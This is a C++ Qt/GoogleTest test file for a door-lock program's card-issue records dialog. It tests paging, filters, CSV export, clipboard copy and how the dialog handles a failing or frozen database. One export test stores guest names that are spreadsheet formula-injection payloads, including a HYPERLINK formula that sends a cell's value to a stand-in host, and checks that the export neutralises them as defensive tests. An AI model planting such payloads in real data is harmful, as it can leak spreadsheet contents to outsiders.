// The card-issue records dialog: query, pages, export, and a store that fails or stops
// answering (on SQLite and PostgreSQL). One file above the usual size: its cases share the
// fixture of a dialog on a store with records, and the PostgreSQL server's helpers.

#include <gtest/gtest.h>
#include <signal.h>
#include <unistd.h>

#include <QAction>
#include <QApplication>
#include <QCheckBox>
#include <QClipboard>
#include <QDateTimeEdit>
#include <QEventLoop>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QPushButton>
#include <QTableWidget>
#include <QTest>
#include <QTimer>
#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <initializer_list>
#include <memory>
#include <optional>
#include <ostream>
#include <sstream>
#include <string>
#include <thread>
#include <utility>
#include <vector>

#include "FakeRecordReads.h"
#include "LogEntries.h"
#include "PgServer.h"
#include "RequirePostgreSql.h"
#include "UiTestSupport.h"
#include "host/Host.h"
#include "modes/Modes.h"
#include "recordstore/DoorlockRecordManager.h"
#include "text/DateTime.h"
#include "text/Text.h"
#include "ui/IssueRecordForm.h"
#include "ui/MainForm.h"

namespace vireo::test {
namespace {

TDateTime At(int year, int month, int day, int hour, int minute, int second) {
  return EncodeDateTime({year, month, day, hour, minute, second, 0});
}

// The record-store tests' server under CTest, else one of this program's own.
const SharedPg& SharedServer() {
  return SharedPgServer(VIREO_RESOURCE_DIR "/RecordStorePostgreSql.sql");
}

class OwnServerEnvironment : public ::testing::Environment {
 public:
  void TearDown() override { StopOwnPgServer(); }
};
[[maybe_unused]] auto* const ownServerEnvironment =
    ::testing::AddGlobalTestEnvironment(new OwnServerEnvironment);

enum class Engine { Sqlite, PostgreSql };
void PrintTo(Engine engine, std::ostream* out) {
  *out << (engine == Engine::Sqlite ? "Sqlite" : "PostgreSql");
}

class IssueRecordFormTest : public UiTest, public ::testing::WithParamInterface<Engine> {
 protected:
  void SetUp() override {
    UiTest::SetUp();
    if (GetParam() == Engine::Sqlite) {
      std::filesystem::copy_file(VIREO_EMPTY_CLIENTDB, dir_ / "Client.db");
      settings_.DatabaseFile = dir_ / "Client.db";
    } else {
      const SharedPg& pg = SharedServer();
      REQUIRE_POSTGRESQL(pg.port, pg.reason);
      static int databases = 0;
      database_ = "records_" + std::to_string(getpid()) + "_" + std::to_string(++databases);
      Psql(pg.binDir, *pg.port, "postgres",
           {"-c", "create database " + database_ + " template " + kPgTemplate});
      settings_ = PostgreSqlStore(*pg.port, database_);
    }
    store_ = std::make_unique<TDoorlockRecordManager>(*log_);
    store_->Open(settings_);
  }
  void TearDown() override {
    DoorlockRecordManager = nullptr;
    store_.reset();
    if (!database_.empty()) {
      const SharedPg& pg = SharedServer();
      EXPECT_NO_THROW(Psql(pg.binDir, *pg.port, "postgres",
                           {"-c", "drop database if exists " + database_ + " with (force)"}));
    }
    UiTest::TearDown();
  }

  // `count` records one second apart from `first` on, register ids R0, R1, ..., rooms 1301
  // and 1302 in turn.
  void AddRecords(int count, TDateTime first) {
    for (int i = 0; i < count; ++i) {
      const TDateTime at = first + i / 86'400.0;
      store_->AddIssueCardRecord({"R" + std::to_string(i), std::to_string(5000 + i),
                                  i % 2 == 0 ? "1301" : "1302", 1, at, at, at + 1, false,
                                  Gbk("客人") + std::to_string(i), at});
    }
  }

  // The texts of one column of the table, top to bottom.
  static std::vector<std::string> Column(const IssueRecordForm& form, int column) {
    std::vector<std::string> texts;
    for (int row = 0; row < form.RecordGrid->rowCount(); ++row)
      texts.push_back(Utf8(form.RecordGrid->item(row, column)->text()));
    return texts;
  }
  // Register ids R<from>, R<from - 1>, ... down to R<to>.
  static std::vector<std::string> Ids(int from, int to) {
    std::vector<std::string> ids;
    for (int i = from; i >= to; --i) ids.push_back("R" + std::to_string(i));
    return ids;
  }

  RecordStoreSettings settings_;
  std::string database_;  // PostgreSQL: the test's own
  std::unique_ptr<TDoorlockRecordManager> store_;
};

INSTANTIATE_TEST_SUITE_P(Engines, IssueRecordFormTest,
                         ::testing::Values(Engine::Sqlite, Engine::PostgreSql),
                         [](const ::testing::TestParamInfo<Engine>& param) {
                           return param.param == Engine::Sqlite ? "Sqlite" : "PostgreSql";
                         });

constexpr int kRegisterIdColumn = 3;

// The dialog on a store whose reads wait for the test's answer, given from a thread of the
// test's as the store's thread gives it.
class IssueRecordFormOnAFakeStoreTest : public UiTest {
 protected:
  // A page of the records with register ids `ids`, newest first, and no more after it.
  static StoreResult<IssueCardPage> Page(std::initializer_list<const char*> ids) {
    IssueCardPage page;
    for (const char* id : ids) {
      IssueCardRecord record;
      record.RegisterId = id;
      record.OpratingTime = At(2026, 12, 15, 20, 0, 0);
      page.Rows.push_back(record);
    }
    return {page, {}};
  }
  // Runs `answer` on a thread of its own, joined with the fixture.
  void Answering(std::function<void()> answer) { answerers_.emplace_back(std::move(answer)); }
  void TearDown() override {
    for (std::thread& answerer : answerers_) answerer.join();
    UiTest::TearDown();
  }
  static QString RegisterIds(const IssueRecordForm& form) {
    QStringList ids;
    for (int row = 0; row < form.RecordGrid->rowCount(); ++row)
      ids << form.RecordGrid->item(row, kRegisterIdColumn)->text();
    return ids.join(u' ');
  }

  FakeRecordReads store_;
  std::vector<std::thread> answerers_;
};

// The time filter offers the day of the dialog's clock, whole: its first second to its last.
TEST_F(IssueRecordFormOnAFakeStoreTest, TheTimeFilterOffersTheClocksDay) {
  IssueRecordForm form(store_, nullptr, [] {
    return EncodeDateTime({2026, 3, 5, 23, 59, 59, 900});
  });
  EXPECT_EQ(form.FromEdit->dateTime(), QDateTime(QDate(2026, 3, 5), QTime(0, 0, 0)));
  EXPECT_EQ(form.ToEdit->dateTime(), QDateTime(QDate(2026, 3, 5), QTime(23, 59, 59)));
}

// The results cross from the store's thread: the page of the fields' filter, then its count.
TEST_F(IssueRecordFormOnAFakeStoreTest, ResultsFromTheStoresThreadFillTheTableAndTheCount) {
  IssueRecordForm form(store_);
  form.RoomNoEdit->setText(QStringLiteral("1301"));
  Answering([this] {
    EXPECT_TRUE(store_.AnswerPage(Page({"R2", "R1"})));
    EXPECT_TRUE(store_.AnswerCount({2, {}}));
  });
  form.QueryBtnClick();
  EXPECT_EQ(RegisterIds(form), QStringLiteral("R2 R1"));
  EXPECT_EQ(Utf8(form.PageLbl->text()), "第 1 页（第 1–2 条），共 2 条");
  const auto asked = store_.PagesAsked();
  ASSERT_EQ(asked.size(), 1u);
  EXPECT_EQ(asked[0].filter.RoomNo, "1301");
  EXPECT_EQ(asked[0].limit, IssueRecordForm::kPageSize);
}

// A box opened over the dialog while it reads (a nested event loop) does not hold the result
// up: the table is filled while the box is still open.
TEST_F(IssueRecordFormOnAFakeStoreTest, AResultComesWhileABoxIsOpenOverTheRead) {
  IssueRecordForm form(store_);
  bool filledUnderTheBox = false;
  QTimer::singleShot(0, &form, [&] {
    QEventLoop box;
    QTimer::singleShot(0, &box, [&] {
      Answering([this] {
        store_.AnswerPage(Page({"R1"}));
        store_.AnswerCount({1, {}});
      });
      filledUnderTheBox = WaitUntil([&] { return form.RecordGrid->rowCount() == 1; });
      box.quit();
    });
    box.exec();
  });
  form.QueryBtnClick();
  EXPECT_TRUE(filledUnderTheBox);
  EXPECT_EQ(RegisterIds(form), QStringLiteral("R1"));
}

// A read given up (取消, the dialog closed or gone) has its result dropped when it comes: it
// neither shows nor is taken for the read after it.
TEST_F(IssueRecordFormOnAFakeStoreTest, AResultOfAReadGivenUpIsDropped) {
  {
    IssueRecordForm form(store_);
    QTimer::singleShot(0, &form, [&form] { QTest::mouseClick(form.CancelBtn, Qt::LeftButton); });
    form.QueryBtnClick();
    EXPECT_FALSE(form.Reading());
    const QString before = form.PageLbl->text();

    // The next query is asked; the cancelled one's page comes first, then the next one's.
    QTimer::singleShot(0, &form, [&] {
      EXPECT_TRUE(store_.AnswerPage(Page({"late"})));
      QTest::qWait(50);
      EXPECT_TRUE(form.Reading()) << "the late page is not this read's";
      Answering([this] {
        store_.AnswerPage(Page({"R1"}));
        store_.AnswerCount({1, {}});
      });
    });
    form.QueryBtnClick();
    EXPECT_EQ(RegisterIds(form), QStringLiteral("R1"));
    EXPECT_NE(form.PageLbl->text(), before);

    // Closed while it reads, and released before the store answers.
    QTimer::singleShot(0, &form, [&form] { form.reject(); });
    form.QueryBtnClick();
  }
  EXPECT_EQ(store_.PagesAsked().size(), 3u);
  Answering([this] { store_.AnswerPage(Page({"after the dialog"})); });
  QTest::qWait(100);
  EXPECT_TRUE(messages_.empty());
}

TEST_P(IssueRecordFormTest, PagesAndFiltersFillTheTable) {
  AddRecords(250, At(2026, 12, 15, 20, 0, 0));
  IssueRecordForm form(*store_);
  form.show();
  ASSERT_TRUE(QTest::qWaitForWindowActive(&form));
  form.QueryBtn->click();
  EXPECT_EQ(Column(form, kRegisterIdColumn), Ids(249, 150)) << "newest first";
  EXPECT_EQ(Utf8(form.PageLbl->text()), "第 1 页（第 1–100 条），共 250 条");
  EXPECT_FALSE(form.PrevBtn->isEnabled());
  EXPECT_TRUE(form.NextBtn->isEnabled());
  // Every column of the newest row.
  std::vector<std::string> newest;
  for (int column = 0; column < form.RecordGrid->columnCount(); ++column)
    newest.push_back(Utf8(form.RecordGrid->item(0, column)->text()));
  EXPECT_EQ(newest, (std::vector<std::string>{"2026-12-15 20:04:09", "1302", "客人249", "R249",
                                              "5249", "否", "2026-12-15 20:04:09",
                                              "2026-12-16 20:04:09", "2026-12-15 20:04:09", "1"}));

  form.NextBtn->click();
  EXPECT_EQ(Column(form, kRegisterIdColumn), Ids(149, 50));
  EXPECT_EQ(Utf8(form.PageLbl->text()), "第 2 页（第 101–200 条），共 250 条");
  EXPECT_EQ(form.RecordGrid->verticalHeaderItem(0)->text(), QStringLiteral("101"));
  EXPECT_TRUE(form.PrevBtn->isEnabled());
  form.NextBtn->click();
  EXPECT_EQ(Column(form, kRegisterIdColumn), Ids(49, 0));
  EXPECT_EQ(Utf8(form.PageLbl->text()), "第 3 页（第 201–250 条），共 250 条");
  EXPECT_FALSE(form.NextBtn->isEnabled());
  form.PrevBtn->click();
  EXPECT_EQ(Column(form, kRegisterIdColumn), Ids(149, 50));
  form.PrevBtn->click();
  EXPECT_EQ(Column(form, kRegisterIdColumn), Ids(249, 150));

  // Enter in a filter runs the query: room 1301 holds the even ones.
  form.RoomNoEdit->setFocus();
  form.RoomNoEdit->setText(QStringLiteral("1301"));
  QTest::keyClick(form.RoomNoEdit, Qt::Key_Return);
  std::vector<std::string> even;
  for (int i = 248; i >= 50; i -= 2) even.push_back("R" + std::to_string(i));
  EXPECT_EQ(Column(form, kRegisterIdColumn), even);
  EXPECT_EQ(Utf8(form.PageLbl->text()), "第 1 页（第 1–100 条），共 125 条");
  // Paging keeps the filter of the query even when a field changes meanwhile.
  form.RoomNoEdit->setText(QStringLiteral("1302"));
  form.NextBtn->click();
  EXPECT_EQ(Column(form, kRegisterIdColumn),
            (std::vector<std::string>{"R48", "R46", "R44", "R42", "R40", "R38", "R36", "R34", "R32",
                                      "R30", "R28", "R26", "R24", "R22", "R20", "R18", "R16", "R14",
                                      "R12", "R10", "R8",  "R6",  "R4",  "R2",  "R0"}));

  // A guest name is found by any part of it; a card number and a register id whole.
  form.RoomNoEdit->clear();
  form.GuestNameEdit->setText(QStringLiteral(u"客人12"));
  QTest::keyClick(form.GuestNameEdit, Qt::Key_Enter);
  EXPECT_EQ(Column(form, kRegisterIdColumn),
            (std::vector<std::string>{"R129", "R128", "R127", "R126", "R125", "R124", "R123",
                                      "R122", "R121", "R120", "R12"}));
  form.GuestNameEdit->clear();
  form.CardNoEdit->setText(QStringLiteral("5007"));
  QTest::keyClick(form.CardNoEdit, Qt::Key_Return);
  EXPECT_EQ(Column(form, kRegisterIdColumn), std::vector<std::string>{"R7"});
  form.CardNoEdit->clear();
  form.RegisterIdEdit->setText(QStringLiteral("R1"));
  QTest::keyClick(form.RegisterIdEdit, Qt::Key_Return);
  EXPECT_EQ(Column(form, kRegisterIdColumn), std::vector<std::string>{"R1"});
  form.RegisterIdEdit->setText(QStringLiteral("R"));
  form.QueryBtn->click();
  EXPECT_EQ(form.RecordGrid->rowCount(), 0);
  EXPECT_EQ(Utf8(form.PageLbl->text()), "没有符合条件的记录");
  EXPECT_TRUE(form.ExportBtn->isEnabled()) << "the filter typed next may find records";

  // The time range counts only while its box is checked; both ends are in.
  form.RegisterIdEdit->clear();
  form.FromEdit->setDateTime(QDateTime(QDate(2026, 12, 15), QTime(20, 1, 0)));
  form.ToEdit->setDateTime(QDateTime(QDate(2026, 12, 15), QTime(20, 1, 3)));
  form.QueryBtn->click();
  EXPECT_EQ(form.RecordGrid->rowCount(), 100);
  EXPECT_FALSE(form.FromEdit->isEnabled());
  form.TimeRangeCheck->click();
  EXPECT_TRUE(form.FromEdit->isEnabled());
  QTest::keyClick(form.ToEdit, Qt::Key_Return);
  EXPECT_EQ(Column(form, kRegisterIdColumn), Ids(63, 60));
  EXPECT_TRUE(messages_.empty());
}

TEST_P(IssueRecordFormTest, CsvHoldsEveryRecordOfTheFilterQuotedInUtf8) {
  const TDateTime at = At(2026, 12, 15, 22, 30, 5);
  store_->AddIssueCardRecord({"A-1", "9001", Gbk("一号楼") + "305", 1, at - 0.5, at - 0.25, at + 1,
                              true, Gbk("O'Neil, \"Jo\" 张三"), at});
  store_->AddIssueCardRecord({"A-2", "9002", "1305", 1, at, at, at + 2, false, "", at + 0.5});
  store_->AddIssueCardRecord(
      {"A-3", "9003", Gbk("一号楼") + "305", 1, at, at, at + 2, false, Gbk("李四"), at + 1});
  IssueRecordForm form(*store_);
  form.RoomNoEdit->setText(QStringLiteral(u"一号楼305"));
  form.QueryBtnClick();
  ASSERT_EQ(form.RecordGrid->rowCount(), 2);
  // The export takes the query's filter, not what the fields hold by now.
  form.RoomNoEdit->setText(QStringLiteral("1305"));
  const auto file = dir_ / "records.csv";
  ASSERT_EQ(form.ExportCsv(QString::fromStdString(file.string())), 2);
  EXPECT_EQ(ReadFileBytes(file),
            "\xEF\xBB\xBF"
            "\"操作时间\",\"房号\",\"客人姓名\",\"登记号\",\"卡号\",\"复制卡\",\"入住时间\","
            "\"离店时间\",\"卡起始时间\",\"卡类型\"\r\n"
            "\"2026-12-16 22:30:05\",\"一号楼305\",\"李四\",\"A-3\",\"9003\",\"否\","
            "\"2026-12-15 22:30:05\",\"2026-12-17 22:30:05\",\"2026-12-15 22:30:05\",\"1\"\r\n"
            "\"2026-12-15 22:30:05\",\"一号楼305\",\"O'Neil, \"\"Jo\"\" 张三\",\"A-1\",\"9001\","
            "\"是\",\"2026-12-15 16:30:05\",\"2026-12-16 22:30:05\",\"2026-12-15 10:30:05\","
            "\"1\"\r\n");
  EXPECT_TRUE(messages_.empty());
}

// An export reads the store a page at a time and writes every record of the filter, also past
// the pages the table has shown; the file chosen by the user gets them, and the box says where.
TEST_P(IssueRecordFormTest, ExportPagesThroughEveryRecord) {
  AddRecords(23, At(2026, 12, 15, 20, 0, 0));
  IssueRecordForm form(*store_);
  form.ExportPageSize = 4;
  form.QueryBtnClick();
  const auto file = dir_ / "all.csv";
  int asked = 0;
  form.ChooseExportFile = [&] {
    ++asked;
    return QString::fromStdString(file.string());
  };
  form.ExportBtn->click();
  EXPECT_EQ(asked, 1);
  const std::vector<std::string> lines = FileLines(file);
  ASSERT_EQ(lines.size(), 24u) << "the header and 23 records";
  for (int i = 0; i < 23; ++i) {
    const std::string id = "\"R" + std::to_string(22 - i) + "\"";
    EXPECT_NE(lines[static_cast<std::size_t>(i + 1)].find(id), std::string::npos)
        << lines[static_cast<std::size_t>(i + 1)];
  }
  ASSERT_EQ(messages_.size(), 1u);
  EXPECT_EQ(messages_[0].icon, MessageIcon::Information);
  EXPECT_EQ(messages_[0].text,
            QStringLiteral(u"已把 23 条发卡记录导出到“%1”。\n筛选条件：无（全部记录）")
                .arg(QString::fromStdString(file.string())));

  // A cancelled choice writes nothing.
  messages_.clear();
  form.ChooseExportFile = [] { return QString(); };
  form.ExportBtn->click();
  EXPECT_TRUE(messages_.empty());
}

// 导出 exports what the filter fields say when it is pressed, also when 查询 was not pressed
// after typing them; the table then shows what went into the file, and the box says how many
// records of which filter. A guest name from an online booking is written as text, never as a
// formula a spreadsheet would run, in the file and in rows copied from the table.
TEST_P(IssueRecordFormTest, ExportTakesTheFieldsAsTheyStandAndWritesNoFormula) {
  AddRecords(6, At(2026, 12, 15, 20, 0, 0));
  const TDateTime at = At(2026, 12, 16, 9, 0, 0);
  store_->AddIssueCardRecord({"B-1", "7001", "031929", 1, at, at, at + 1, false,
                              Gbk("=HYPERLINK(\"http://x?y=\"&A2,\"点此\")"), at});
  store_->AddIssueCardRecord(
      {"B-2", "7002", "031929", 1, at, at, at + 1, false, Gbk("@SUM(1)\t王五"), at + 0.5});
  IssueRecordForm form(*store_);
  form.show();
  form.QueryBtnClick();
  ASSERT_EQ(form.RecordGrid->rowCount(), 8);
  const auto file = dir_ / "room.csv";
  int asked = 0;
  form.ChooseExportFile = [&] {
    ++asked;
    return QString::fromStdString(file.string());
  };
  form.RoomNoEdit->setText(QStringLiteral(" 031929 "));
  form.ExportBtn->click();
  EXPECT_EQ(asked, 1);
  EXPECT_EQ(Column(form, kRegisterIdColumn), (std::vector<std::string>{"B-2", "B-1"}));
  const std::vector<std::string> lines = FileLines(file);
  ASSERT_EQ(lines.size(), 3u) << "the header and the room's 2 records, no other guest";
  EXPECT_NE(lines[1].find(",\"'@SUM(1)\t王五\","), std::string::npos) << lines[1];
  EXPECT_NE(lines[2].find(",\"'=HYPERLINK(\"\"http://x?y=\"\"&A2,\"\"点此\"\")\","),
            std::string::npos)
      << lines[2];
  ASSERT_EQ(messages_.size(), 1u);
  EXPECT_EQ(messages_[0].text,
            QStringLiteral(u"已把 2 条发卡记录导出到“%1”。\n筛选条件：房号 031929")
                .arg(QString::fromStdString(file.string())));

  // A copied row is one row of cells, none of them a formula.
  form.RecordGrid->setFocus();
  form.RecordGrid->selectRow(0);
  QApplication::clipboard()->clear();
  QTest::keyClick(form.RecordGrid, Qt::Key_C, Qt::ControlModifier);
  const QString copied = QApplication::clipboard()->text();
  EXPECT_EQ(copied.count(u'\n'), 1) << Utf8(copied);
  EXPECT_EQ(copied.count(u'\t'), form.RecordGrid->columnCount() - 1) << Utf8(copied);
  EXPECT_TRUE(copied.contains(QStringLiteral(u"\t031929\t'@SUM(1) 王五\tB-2\t"))) << Utf8(copied);

  // A filter that takes no record exports nothing and asks for no file.
  messages_.clear();
  form.RoomNoEdit->setText(QStringLiteral("9999"));
  form.GuestNameEdit->setText(QStringLiteral(u"客人"));
  form.ExportBtn->click();
  EXPECT_EQ(asked, 1);
  ASSERT_EQ(messages_.size(), 1u);
  EXPECT_EQ(messages_[0].text,
            QStringLiteral(
                u"没有符合筛选条件的发卡记录，没有导出。\n筛选条件：房号 9999，客人姓名含 客人"));
}

TEST_P(IssueRecordFormTest, FileThatCannotBeWrittenSaysWhatToDo) {
  AddRecords(3, At(2026, 12, 15, 20, 0, 0));
  IssueRecordForm form(*store_);
  form.QueryBtnClick();
  const QString path = QString::fromStdString((dir_ / "no such folder" / "r.csv").string());
  form.ChooseExportFile = [&] { return path; };
  form.ExportBtn->click();
  ASSERT_EQ(messages_.size(), 1u);
  EXPECT_EQ(messages_[0].icon, MessageIcon::Error);
  EXPECT_EQ(messages_[0].caption, QStringLiteral(u"提示"));
  EXPECT_TRUE(messages_[0].text.startsWith(QStringLiteral(u"无法写入文件“") + path + u'”'))
      << Utf8(messages_[0].text);
  EXPECT_NE(messages_[0].text.indexOf(QStringLiteral(u"请选择一个有写权限的文件夹")), -1);
  EXPECT_FALSE(std::filesystem::exists(dir_ / "no such folder"));
  EXPECT_EQ(form.RecordGrid->rowCount(), 3) << "the dialog stays as it was";
}

TEST_P(IssueRecordFormTest, StoreOutOfReachSaysWhatHappenedAndWhatToDo) {
  RecordStoreSettings away = settings_;
  if (GetParam() == Engine::Sqlite) {
    away.DatabaseFile = dir_ / "Missing.db";
  } else {
    away.Port = 1;  // nothing listens there
  }
  TDoorlockRecordManager store(*log_);
  store.Open(away);
  IssueRecordForm form(store);
  form.QueryBtnClick();
  ASSERT_EQ(messages_.size(), 1u);
  EXPECT_EQ(messages_[0].icon, MessageIcon::Error);
  const std::string text = Utf8(messages_[0].text);
  EXPECT_EQ(text.rfind("无法读取发卡记录：", 0), 0u) << text;
  EXPECT_NE(text.find(GetParam() == Engine::Sqlite ? "unable to open database file"
                                                   : "Connection refused"),
            std::string::npos)
      << text;
  EXPECT_NE(text.find("[RecordStore]"), std::string::npos) << text;
  EXPECT_EQ(form.RecordGrid->rowCount(), 0);
  EXPECT_EQ(Utf8(form.PageLbl->text()), "读取失败");
  EXPECT_TRUE(form.ExportBtn->isEnabled()) << "the store may be back by the next press";
}

// A query that found no record leaves 导出CSV offered: the clerk types the filter again and
// Alt+E, still in the field, exports what it says now.
TEST_P(IssueRecordFormTest, AltEExportsTheFilterTypedAfterAQueryThatFoundNone) {
  AddRecords(4, At(2026, 12, 15, 20, 0, 0));
  IssueRecordForm form(*store_);
  form.show();
  ASSERT_TRUE(QTest::qWaitForWindowActive(&form));
  const auto file = dir_ / "room.csv";
  int asked = 0;
  form.ChooseExportFile = [&] {
    ++asked;
    return QString::fromStdString(file.string());
  };
  form.RoomNoEdit->setText(QStringLiteral("9999"));
  form.QueryBtn->click();
  ASSERT_EQ(form.RecordGrid->rowCount(), 0);
  form.RoomNoEdit->setFocus();
  form.RoomNoEdit->setText(QStringLiteral("1301"));
  QTest::keyClick(form.RoomNoEdit, Qt::Key_E, Qt::AltModifier);
  // A button's Alt key presses it the way a click does, a moment later.
  EXPECT_TRUE(WaitUntil([&] { return !messages_.empty(); }));
  EXPECT_EQ(form.RoomNoEdit->text(), QStringLiteral("1301")) << "Alt+E typed no letter";
  EXPECT_EQ(asked, 1);
  EXPECT_EQ(FileLines(file).size(), 3u) << "the header and room 1301's 2 records";
  EXPECT_EQ(Column(form, kRegisterIdColumn), (std::vector<std::string>{"R2", "R0"}));
}

// The command is in the tool menu of the door-lock program only, asks for no password, and
// opens the dialog with the newest records shown.
TEST_P(IssueRecordFormTest, MenuItemOfTheDoorlockProgramOpensTheRecords) {
  AddRecords(2, At(2026, 12, 15, 20, 0, 0));
  DoorlockRecordManager = store_.get();
  for (const int mode : {kModePolice, kModeMember}) {
    InterfaceMode = mode;
    TMainForm form;
    EXPECT_EQ(form.IssueRecordAction, nullptr);
    EXPECT_EQ(form.IssueRecordMenuItem, nullptr);
    for (const QAction* item : form.ToolMenu->actions()) {
      EXPECT_NE(item->objectName(), QStringLiteral("IssueRecordMenuItem")) << mode;
    }
  }
  InterfaceMode = kModeDoorlock;
  TMainForm form;
  const QList<QAction*> items = form.ToolMenu->actions();
  ASSERT_EQ(items.size(), 5);
  EXPECT_EQ(items[1]->objectName(), QStringLiteral("T1"));
  EXPECT_EQ(items[2], form.IssueRecordMenuItem);
  EXPECT_EQ(items[2]->objectName(), QStringLiteral("IssueRecordMenuItem"));
  EXPECT_EQ(items[2]->text(), QStringLiteral(u"发卡记录(&R)..."));
  std::vector<std::string> shown;
  WhenModal<IssueRecordForm>([&](IssueRecordForm& records) {
    WaitUntil([&] { return records.RecordGrid->rowCount() > 0; });
    shown = Column(records, kRegisterIdColumn);
    QTest::keyClick(records.RoomNoEdit, Qt::Key_Escape);
  });
  form.show();
  form.IssueRecordMenuItem->trigger();
  EXPECT_EQ(shown, (std::vector<std::string>{"R1", "R0"}));
  EXPECT_TRUE(messages_.empty()) << "no password, no error";
}

// A PostgreSQL server whose every process stands still, as a server stuck on its disk or a
// cable that carries nothing looks to its clients; it goes on where it stopped when released.
class StoppedServer {
 public:
  explicit StoppedServer(const PgServer& server) {
    std::ifstream pidFile(server.Folder() / "data" / "postmaster.pid");
    pid_t postmaster = 0;
    pidFile >> postmaster;
    if (postmaster <= 0) return;
    pids_.push_back(postmaster);
    // The connections are served by the postmaster's children.
    for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
      std::ifstream stat(entry.path() / "stat");
      std::string line;
      if (!std::getline(stat, line) || line.rfind(')') == std::string::npos) continue;
      std::istringstream after(line.substr(line.rfind(')') + 1));
      std::string state;
      pid_t parent = 0;
      after >> state >> parent;
      if (parent == postmaster) pids_.push_back(std::stoi(entry.path().filename().string()));
    }
    for (const pid_t pid : pids_) kill(pid, SIGSTOP);
  }
  ~StoppedServer() { Release(); }
  StoppedServer(const StoppedServer&) = delete;
  StoppedServer& operator=(const StoppedServer&) = delete;
  bool Stopped() const { return pids_.size() > 1; }
  void Release() {
    for (const pid_t pid : pids_) kill(pid, SIGCONT);
    pids_.clear();
  }

 private:
  std::vector<pid_t> pids_;
};

// A server of its own, which no other test uses while it stands still.
class IssueRecordFormStoppedPostgreSqlTest : public UiTest {};

TEST_F(IssueRecordFormStoppedPostgreSqlTest, WindowAnswersAndCancelsWhileTheStoreDoesNot) {
  const std::optional<std::filesystem::path> bin = PgBinDir();
  REQUIRE_POSTGRESQL(bin, "PostgreSQL is not installed");
  PgServer server(*bin);
  server.Start();
  server.CreateDatabase("records", VIREO_RESOURCE_DIR "/RecordStorePostgreSql.sql");
  RecordStoreSettings settings = PostgreSqlStore(server.Port(), "records");
  settings.Timeout = 2;
  TDoorlockRecordManager store(*log_);
  store.Open(settings);
  const TDateTime at = At(2026, 12, 15, 20, 0, 0);
  store.AddIssueCardRecord({"R0", "5000", "1301", 1, at, at, at + 1, false, Gbk("客人"), at});

  IssueRecordForm form(store);
  form.show();
  ASSERT_TRUE(QTest::qWaitForWindowActive(&form));
  form.QueryBtn->click();
  ASSERT_EQ(form.RecordGrid->rowCount(), 1);
  const QString before = form.PageLbl->text();

  StoppedServer stopped(server);
  ASSERT_TRUE(stopped.Stopped()) << "no connection of the store found to stop";
  // Events that come while the page is awaited: a timer of the window and the user's 取消.
  int ticks = 0;
  QTimer ticker;
  QObject::connect(&ticker, &QTimer::timeout, [&ticks] { ++ticks; });
  ticker.start(10);
  struct {
    bool reading = false, queryLocked = false, cancelShown = false;
    QString label;
  } seen;
  QTimer::singleShot(300, &form, [&] {
    seen = {form.Reading(), !form.QueryBtn->isEnabled(), form.CancelBtn->isVisible(),
            form.PageLbl->text()};
    QTest::mouseClick(form.CancelBtn, Qt::LeftButton);
  });
  form.RoomNoEdit->setText(QStringLiteral("1302"));
  form.QueryBtn->click();  // back once cancelled, long before the store gives up
  EXPECT_TRUE(seen.reading);
  EXPECT_TRUE(seen.queryLocked);
  EXPECT_TRUE(seen.cancelShown);
  EXPECT_EQ(Utf8(seen.label), "正在读取发卡记录…");
  EXPECT_GT(ticks, 10) << "the window's events went on during the read";
  EXPECT_FALSE(form.Reading());
  EXPECT_FALSE(form.CancelBtn->isVisible());
  EXPECT_TRUE(form.QueryBtn->isEnabled());
  EXPECT_EQ(form.PageLbl->text(), before) << "the dialog shows what it showed before";
  EXPECT_EQ(form.RecordGrid->rowCount(), 1);

  // The dialog closed while a page is awaited: the close is not held up, and the page that
  // comes later (the store's give-up) is dropped, with no message.
  QTimer::singleShot(300, &form, [&form] { form.reject(); });
  form.QueryBtn->click();
  EXPECT_FALSE(form.isVisible());
  // The store gives up both pages after its Timeout; their results come to the dialog.
  const std::string gaveUp =
      Gbk("记录库操作 QueryIssueCardRecords 在 2 秒内没有完成，已放弃（[RecordStore] Timeout）");
  EXPECT_TRUE(WaitUntil(
      [&] {
        const auto entries = LogEntries(log_->FileName());
        return std::count(entries.begin(), entries.end(), gaveUp) == 2;
      },
      std::chrono::seconds(10)));
  QCoreApplication::processEvents();
  EXPECT_TRUE(messages_.empty()) << Utf8(messages_.empty() ? QString() : messages_[0].text);
  EXPECT_EQ(form.RecordGrid->rowCount(), 1);

  // The server going on again, the dialog reads again.
  stopped.Release();
  form.show();
  EXPECT_TRUE(WaitUntil([&] {
    messages_.clear();
    form.QueryBtn->click();
    return messages_.empty() && form.RecordGrid->rowCount() == 0 &&
           Utf8(form.PageLbl->text()) == "没有符合条件的记录";
  }));
}

}  // namespace
}  // namespace vireo::test
